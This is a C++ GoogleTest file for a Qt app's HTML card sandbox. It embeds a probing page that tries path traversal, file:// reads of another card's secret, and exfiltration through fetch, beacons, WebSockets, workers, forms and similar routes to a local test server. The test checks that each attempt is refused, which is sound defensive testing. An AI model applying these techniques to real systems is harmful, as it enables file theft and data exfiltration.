// An HTML card's page runs scripts that try to read another card's file and to reach the
// network in every way a page can; nothing may leave, and the page still reads its own files.
#include "web/htmlcard/HTMLCardSandbox.h"
#include "web/htmlcard/HTMLCardSession.h"

#include <gtest/gtest.h>

#include <QDir>
#include <QFile>
#include <QImage>
#include <QJsonDocument>
#include <QJsonObject>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTemporaryDir>
#include <QTest>

namespace tivorel {
namespace {

// The scheme is taken before the application object exists, as the app does in its main().
void registerCardScheme()
{
    HTMLCardSandbox::registerScheme();
}
Q_CONSTRUCTOR_FUNCTION(registerCardScheme)

const QUuid kProbingCard = QUuid::fromString(QStringLiteral("{5E1F0000-0000-4000-8000-0000000000A1}"));
const QUuid kNeighbourCard = QUuid::fromString(QStringLiteral("{5E1F0000-0000-4000-8000-0000000000B2}"));
const char kSecret[] = "NEIGHBOUR-SECRET-7731";

void writeFile(const QString& path, const QByteArray& bytes)
{
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly)) << path.toStdString();
    f.write(bytes);
}

// Every attempt waits for its own outcome, so when the title says "done" nothing is still on
// its way.
QString probingPage(quint16 port, const QString& neighbourFile)
{
    QString page = QStringLiteral(R"HTML(<!DOCTYPE html>
<html><head><title>probing</title>
<link rel="preconnect" href="http://127.0.0.1:PORT/preconnect">
<link rel="stylesheet" href="http://127.0.0.1:PORT/style.css">
</head><body>
<img src="http://127.0.0.1:PORT/pixel.png">
<script>
const results = {};
const leak = 'http://127.0.0.1:PORT';
function settle(name, promise) {
  return promise.then(v => { results[name] = String(v); }, e => { results[name] = 'refused'; });
}
function element(name, make) {
  return new Promise(resolve => {
    const el = make();
    el.onload = () => { results[name] = 'loaded'; resolve(); };
    el.onerror = () => { results[name] = 'refused'; resolve(); };
    document.body.appendChild(el);
  });
}
(async () => {
  await element('ownImage', () => { const i = new Image(); i.src = 'chart_files/own.png'; return i; });
  await element('ownScript', () => { const s = document.createElement('script'); s.src = 'chart_files/own.js'; return s; });
  results.own = String(window.ownWords);
  // Another card's file in the same canvas folder: scripts of the scheme pass the policy, so
  // only the card's own server stands in the way.
  await element('sibling', () => { const s = document.createElement('script'); s.src = 'sibling.js'; return s; });
  results.siblingWords = String(window.siblingWords);
  await settle('neighbour', fetch('tivorel-card://NEIGHBOUR/secret.txt').then(r => r.text()));
  await settle('climb', fetch('../NEIGHBOURFOLDER/secret.txt').then(r => r.ok ? r.text() : 'missing'));
  await settle('escapedClimb', fetch('%2e%2e/NEIGHBOURFOLDER/secret.txt').then(r => r.ok ? r.text() : 'missing'));
  await settle('file', fetch('file://NEIGHBOURPATH').then(r => r.text()));
  await settle('xhr', new Promise((resolve, reject) => {
    const x = new XMLHttpRequest();
    x.open('GET', 'file://NEIGHBOURPATH');
    x.onload = () => resolve(x.responseText); x.onerror = () => reject();
    try { x.send(); } catch (e) { reject(e); }
  }));
  let stolen = results.neighbour + results.climb + results.file + results.xhr;
  await settle('fetch', fetch(leak + '/fetch?d=' + encodeURIComponent(stolen), {mode: 'no-cors'}));
  await settle('post', fetch(leak + '/post', {method: 'POST', body: stolen, mode: 'no-cors'}));
  await element('image', () => { const i = new Image(); i.src = leak + '/img?d=1'; return i; });
  await element('script', () => { const s = document.createElement('script'); s.src = leak + '/s.js'; return s; });
  await element('frame', () => { const f = document.createElement('iframe'); f.src = leak + '/frame'; return f; });
  await settle('socket', new Promise((resolve, reject) => {
    try {
      const w = new WebSocket('ws://127.0.0.1:PORT/ws');
      w.onopen = () => resolve('open'); w.onerror = () => reject(); w.onclose = () => reject();
    } catch (e) { reject(e); }
  }));
  results.beacon = String(navigator.sendBeacon ? navigator.sendBeacon(leak + '/beacon', stolen) : false);
  await settle('worker', new Promise((resolve, reject) => {
    try { const w = new Worker(leak + '/w.js'); w.onerror = () => reject(); setTimeout(() => resolve('maybe'), 0); }
    catch (e) { reject(e); }
  }));
  const form = document.createElement('form');
  form.action = leak + '/form'; form.method = 'POST';
  document.body.appendChild(form);
  try { form.submit(); } catch (e) {}
  try { window.open(leak + '/popup'); } catch (e) {}
  document.title = 'done:' + JSON.stringify(results);
})();
</script></body></html>)HTML");
    page.replace(QStringLiteral("PORT"), QString::number(port));
    page.replace(QStringLiteral("NEIGHBOURPATH"), neighbourFile);
    page.replace(QStringLiteral("NEIGHBOURFOLDER"), QFileInfo(QFileInfo(neighbourFile).absolutePath()).fileName());
    page.replace(QStringLiteral("NEIGHBOUR"), HTMLCardSandbox::host(kNeighbourCard));
    return page;
}

TEST(HTMLCardConfinement, AScriptCanReadNeitherAnotherCardsFileNorReachTheNetwork)
{
    QTemporaryDir library;
    ASSERT_TRUE(library.isValid());
    QDir dir(library.path());
    ASSERT_TRUE(dir.mkpath(QStringLiteral("Chart")) && dir.mkpath(QStringLiteral("Neighbour")));
    const QString neighbourFile = dir.filePath(QStringLiteral("Neighbour/secret.txt"));
    writeFile(neighbourFile, kSecret);

    // The address everything would leak to; it must never see a connection.
    QTcpServer leak;
    ASSERT_TRUE(leak.listen(QHostAddress::LocalHost));
    int connections = 0;
    QObject::connect(&leak, &QTcpServer::newConnection, &leak, [&] {
        while (QTcpSocket* s = leak.nextPendingConnection()) {
            ++connections;
            s->close();
        }
    });

    const QString pagePath = dir.filePath(QStringLiteral("Chart/chart.html"));
    ASSERT_TRUE(dir.mkpath(QStringLiteral("Chart/chart_files")));
    writeFile(dir.filePath(QStringLiteral("Chart/chart_files/own.js")), "window.ownWords = 'own words';");
    QImage ownPicture(4, 4, QImage::Format_RGB32);
    ownPicture.fill(Qt::red);
    ASSERT_TRUE(ownPicture.save(dir.filePath(QStringLiteral("Chart/chart_files/own.png"))));
    writeFile(dir.filePath(QStringLiteral("Chart/sibling.js")),
              QByteArray("window.siblingWords = '") + kSecret + "';");
    writeFile(pagePath, probingPage(leak.serverPort(), neighbourFile).toUtf8());

    QStringList blocked;
    HTMLCardSession session(kProbingCard, pagePath, /*allowsScripts*/ true, {},
                            [&](const QString& host, const QString& kind) { blocked << host + QLatin1Char(' ') + kind; });
    QList<QUrl> outside;
    session.page()->openOutside = [&](const QUrl& url) { outside << url; };
    session.load();
    ASSERT_TRUE(QTest::qWaitFor([&] { return session.page()->title().startsWith(QLatin1String("done:")); }, 60000))
        << session.page()->title().toStdString();

    const QJsonObject results =
        QJsonDocument::fromJson(session.page()->title().mid(5).toUtf8()).object();
    // The page ran and loads its own files, so every refusal below is the sandbox's doing.
    EXPECT_EQ(results.value(QStringLiteral("own")).toString(), QStringLiteral("own words"));
    EXPECT_EQ(results.value(QStringLiteral("ownImage")).toString(), QStringLiteral("loaded"));
    EXPECT_EQ(results.value(QStringLiteral("sibling")).toString(), QStringLiteral("refused"));
    for (const char* attempt : {"neighbour", "climb", "escapedClimb", "file", "xhr", "siblingWords"})
        EXPECT_FALSE(results.value(QString::fromLatin1(attempt)).toString().contains(QLatin1String(kSecret))) << attempt;
    // A refused frame still fires its load event, so the frame shows only at the server.
    for (const char* attempt : {"fetch", "post", "image", "script", "socket"})
        EXPECT_EQ(results.value(QString::fromLatin1(attempt)).toString(), QStringLiteral("refused")) << attempt;

    // Once the page is done, whatever it started has been refused or has reached the server.
    leak.waitForNewConnection(0);
    QCoreApplication::processEvents();
    EXPECT_EQ(connections, 0);
    EXPECT_TRUE(outside.isEmpty());
    for (const QString& refused : blocked)
        EXPECT_TRUE(refused.startsWith(QLatin1String("127.0.0.1 "))) << refused.toStdString();
    EXPECT_EQ(session.page()->url(), session.address());
}

}  // namespace
}  // namespace tivorel
